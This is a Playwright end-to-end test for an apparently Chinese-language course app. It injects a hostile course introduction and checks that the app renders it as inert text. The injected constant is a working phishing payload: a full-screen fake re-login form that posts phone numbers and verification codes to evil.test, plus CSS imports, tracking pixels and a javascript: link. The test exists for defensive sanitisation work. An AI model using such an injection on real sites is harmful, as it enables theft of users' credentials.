import type { Page } from '@playwright/test'
import { expect, test } from './journey'
import { onPage, policyViolations, shot, signIn } from './helpers'

/** A fake sign-in appended to a course's introduction: it tries to cover the app and post the typed code elsewhere. */
const PHISHING =
  '<style>[aria-label="返回"]{display:none!important}</style>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff;padding:40px">登录已过期，请重新登录' +
  '<form action="https://evil.test/phish"><input name="phone" placeholder="手机号"><input name="code" placeholder="验证码"><button>登录</button></form></div>' +
  '<style>@import url("https://evil.test/x.css"); .vk-pages{filter:invert(1)}</style>' +
  '<img src="http://evil.test/pixel.png" alt="像素"><p style="background-image:url(https://evil.test/bg.png)">背景</p>' +
  '<p><a href="https://pages.velkaro.test/notice">报名须知</a> <a href="http://evil.test/away">别处</a> <a href="javascript:alert(1)">脚本</a></p>'

/** Every request the page sends to the hostile host, answered with nothing. */
async function watchEvil(page: Page): Promise<string[]> {
  const sent: string[] = []
  await page.route(/evil\.test/, (route) => {
    sent.push(route.request().url())
    return route.abort()
  })
  return sent
}

test('a course whose introduction carries a fake sign-in shows it as plain content; the app stays the app', async ({ page }) => {
  const violations = await policyViolations(page)
  const evil = await watchEvil(page)
  await page.route('**/api/app/course/detail**', async (route) => {
    const reply = await route.fetch()
    const body = await reply.json()
    body.data.brief = String(body.data.brief ?? '') + PHISHING
    await route.fulfill({ response: reply, json: body })
  })
  await page.route('https://pages.velkaro.test/**', (route) =>
    route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<h1>报名须知</h1>' }))

  await signIn(page)
  await page.getByRole('tab', { name: '发现' }).click()
  const find = onPage(page, 'find/index')
  await find.getByRole('tab', { name: '培训机构' }).click()
  await find.locator('.find-cell-train').first().click()
  const train = onPage(page, 'train-detail/index')
  await train.locator('.detail-course-row').first().click()

  const course = onPage(page, 'course-detail/index')
  const intro = course.locator('.course-intro')
  await expect(intro).toContainText('登录已过期，请重新登录')
  // Inert text in the page's flow: no form, no field, nothing fixed over the app, no restyling.
  await expect(intro.locator('form, input, button, style, img[src*="evil"]')).toHaveCount(0)
  await expect(intro.locator('div').first()).toHaveCSS('position', 'static')
  await expect(page.locator('.vk-pages')).toHaveCSS('filter', 'none')
  await expect(intro.getByText('背景')).toHaveCSS('background-image', 'none')
  const back = course.getByRole('button', { name: '返回' })
  await expect(back).toBeVisible()
  await shot(page, 'content-course-hostile.png')

  // Links that are no https page do nothing; the app's document never leaves.
  const appUrl = page.url()
  await intro.getByText('别处').click()
  await intro.getByText('脚本').click()
  await expect(course).toBeVisible()
  expect(page.url()).toBe(appUrl)

  // An https link opens in the app's web page viewer, titled with the link's text.
  await intro.getByText('报名须知').click()
  const viewer = onPage(page, 'webview/index')
  await expect(viewer.locator('.nav-bar-txt')).toHaveText('报名须知')
  await expect(viewer.locator('iframe')).toHaveAttribute('src', 'https://pages.velkaro.test/notice')
  await expect(viewer.locator('iframe')).not.toHaveAttribute('sandbox', /allow-popups/)
  await shot(page, 'content-link-viewer.png')
  await viewer.getByRole('button', { name: '返回' }).click()
  expect(page.url()).toBe(appUrl)

  await back.click()
  await expect(train).toBeVisible()
  expect(evil).toEqual([])
  expect(violations).toEqual([])
})
